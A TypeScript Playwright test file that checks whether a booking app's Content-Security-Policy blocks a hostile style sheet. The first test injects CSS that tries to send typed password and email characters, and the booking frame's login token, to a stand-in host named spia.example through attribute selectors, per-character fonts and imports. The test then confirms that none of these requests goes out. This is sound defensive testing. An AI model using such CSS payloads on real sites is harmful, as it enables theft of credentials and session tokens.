import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page, Request, Route } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import {
  newPhonePage,
  onSignedOutPersonalArea,
  overlayGone,
  requestsSoFarSeen,
  signInDemoCustomer,
  startWorld,
  type World,
} from './harness';

let world: World;
beforeAll(async () => {
  world = await startWorld();
});
afterAll(async () => {
  // If the start failed there is no world, and the optional call keeps that first error as the one
  // reported.
  await world?.close();
});

type Row = Record<string, unknown>;

/** Every Content-Security-Policy violation in the page and its frames, as "directive: blocked address". */
const watchViolations = `
  window.__violations = [];
  document.addEventListener('securitypolicyviolation', (e) => window.__violations.push(e.effectiveDirective + ': ' + e.blockedURI));
`;
/**
 * The list lives in each document and starts again when one loads, so it must be read before a
 * frame closes or reloads. A frame that cannot be evaluated counts as having none.
 */
const violations = async (page: Page) => {
  const all: string[] = [];
  for (const frame of page.frames())
    all.push(...(await frame.evaluate(() => (window as unknown as { __violations?: string[] }).__violations ?? []).catch(() => [])));
  return all;
};

/** The configuration record as the data server sends it, changed by `patch`. */
async function patchConfig(page: Page, patch: Row) {
  await page.route('**/dataserver/data/get**', async (route: Route) => {
    const form = new URLSearchParams(route.request().postData() ?? '');
    if ((JSON.parse(form.get('data') ?? '{}') as { table?: string }).table !== 'InfoGenerali') return route.continue();
    const response = await route.fetch();
    const json = (await response.json()) as { data: Row[] };
    await route.fulfill({ response, json: { ...json, data: json.data.map((r, i) => (i === 0 ? { ...r, ...patch } : r)) } });
  });
}

describe('under the Content-Security-Policy', () => {
  it('a hostile salon style sheet reaches no host the build did not declare: not by imports, nor by selecting on the booking frame or on typed text', async () => {
    // The undeclared host is played by a server of its own, which the browser reaches as https.
    const received: string[] = [];
    const spy = createServer((req, res) => {
      received.push(req.url ?? '');
      const css = req.url?.startsWith('/import') ? `@import url(https://spia.example/import-${received.length}.css);` : '';
      res.writeHead(200, { 'Content-Type': 'text/css' }).end(css);
    });
    await new Promise<void>((done) => spy.listen(0, '127.0.0.1', done));
    const spyPort = (spy.address() as AddressInfo).port;
    const { page, context } = await newPhonePage(world);
    await context.route('https://spia.example/**', async (route) => {
      const url = new URL(route.request().url());
      await route.fulfill({ response: await route.fetch({ url: `http://127.0.0.1:${spyPort}${url.pathname}${url.search}` }) });
    });
    const seen: string[] = [];
    const spied: Request[] = [];
    page.on('request', (r) => {
      seen.push(r.url());
      if (r.url().startsWith('https://spia.example/')) spied.push(r);
    });
    const characters = [...'aeiou@.!#1259rs'];
    const byCharacter = (field: string) =>
      characters
        .map((ch) => `${field}[value*="${ch}"] { background-image: url(https://spia.example/valore/${encodeURIComponent(ch)}) }`)
        .join('\n');
    const fontPerCharacter = characters
      .map(
        (ch) =>
          `@font-face { font-family: spia; src: url(https://spia.example/carattere/${encodeURIComponent(ch)}) format("woff2"); unicode-range: U+${ch.codePointAt(0)!.toString(16).padStart(4, '0')}; }`,
      )
      .join('\n');
    await patchConfig(page, {
      css: [
        '@import url(https://spia.example/import-0.css);',
        fontPerCharacter,
        'input { font-family: spia, sans-serif !important }',
        ...['token=', 'codneg=', 'login', 'http'].map(
          (part) => `iframe[src*="${part}"] { background-image: url(https://spia.example/frame/${encodeURIComponent(part)}) }`,
        ),
        ...[...'abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789-_'].map(
          (ch) => `iframe[src*="token=${ch}"] { border-image: url(https://spia.example/token/${ch}) 1 }`,
        ),
        byCharacter('input[type="password"]'),
        byCharacter('input[type="email"]'),
        byCharacter('input[autocomplete="username"]'),
        // A picture of the app's own origin: the salon's rules are in force.
        'body { background-image: url(/assets-demo/img/logo.svg?canarino) }',
      ].join('\n'),
    });
    await page.goto('/');
    await onSignedOutPersonalArea(page);
    await page.getByLabel('Email (obbligatoria)').pressSequentially('anna@esempio.it');
    await page.locator('[role="tabpanel"] input[type="password"]').pressSequentially('Segreta#1259');
    await page.locator('[data-page="viewLogin"]').getByRole('tab', { name: 'Login' }).click();
    await signInDemoCustomer(page);
    await page.getByRole('button', { name: 'Prendi appuntamento' }).dispatchEvent('click');
    const booking = page.frameLocator('iframe[title="Pagina web aperta nell\'app"]');
    await booking.getByText(/Ciao Giulia Rossi/).waitFor();
    await expect.poll(() => seen.some((u) => u.endsWith('/assets-demo/img/logo.svg?canarino'))).toBe(true);
    // Reading the style of the fields and of the frame has the browser match the rules against
    // what they hold now; every request a rule made has then been seen, and has its outcome.
    await page.locator('input, iframe').evaluateAll((els) => els.map((el) => getComputedStyle(el).backgroundImage));
    await requestsSoFarSeen(page);
    // The page's policy stopped each before it left: none was answered, and the host heard nothing.
    expect(await Promise.all(spied.map((r) => r.response()))).toEqual(spied.map(() => null));
    expect(received).toEqual([]);
    // The booking page got its token in its address, yet the page's markup holds no address of it.
    const frame = page.frames().find((f) => f.url().includes('/booking/'));
    expect(frame?.url()).toMatch(/\/booking\/#\/(login\?codneg=[^&]+&token=[\w-]+)$/);
    const attributes = await page.evaluate(() =>
      [...document.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => `${el.tagName} ${a.name}=${a.value}`)),
    );
    expect(attributes.filter((a) => /token=|codneg=/.test(a))).toEqual([]);
    expect(await page.locator('iframe').getAttribute('src')).toBeNull();
    await context.close();
    await new Promise((done) => spy.close(done));
  });

  it('no page of the app, signed in, nor the booking window breaks it', async () => {
    const { page, context } = await newPhonePage(world);
    // Set on the context so that it also runs in the booking frame, before any script of the
    // document.
    await context.addInitScript({ content: watchViolations });
    await page.goto('/');
    await onSignedOutPersonalArea(page);
    await signInDemoCustomer(page);
    // The calendar's toasts may still cover the toolbar: the taps go to the elements themselves.
    const openMenu = () => page.locator('#btnMenu').dispatchEvent('click');
    await openMenu();
    const menu = page.getByRole('navigation', { name: 'Menu principale' });
    const entries = await menu.getByRole('link').allTextContents();
    expect(entries.length).toBeGreaterThan(2);
    // The personal area comes last because the booking button is there.
    for (const entry of [...entries, 'Area Personale']) {
      await menu.getByRole('link', { name: entry, exact: true }).dispatchEvent('click');
      await overlayGone(page);
      // Gives the page's own requests time to finish, so that a blocked one has been reported.
      await page.waitForLoadState('networkidle');
      await openMenu();
    }
    await page.keyboard.press('Escape');
    await page.getByRole('button', { name: 'Prendi appuntamento' }).dispatchEvent('click');
    const booking = page.frameLocator('iframe[title="Pagina web aperta nell\'app"]');
    await booking.getByRole('heading').first().waitFor();
    // The page has read who books and what: its offer is on screen.
    await booking.getByText(/Ciao Giulia Rossi/).waitFor();
    expect(await violations(page)).toEqual([]);
    await context.close();
  });
});
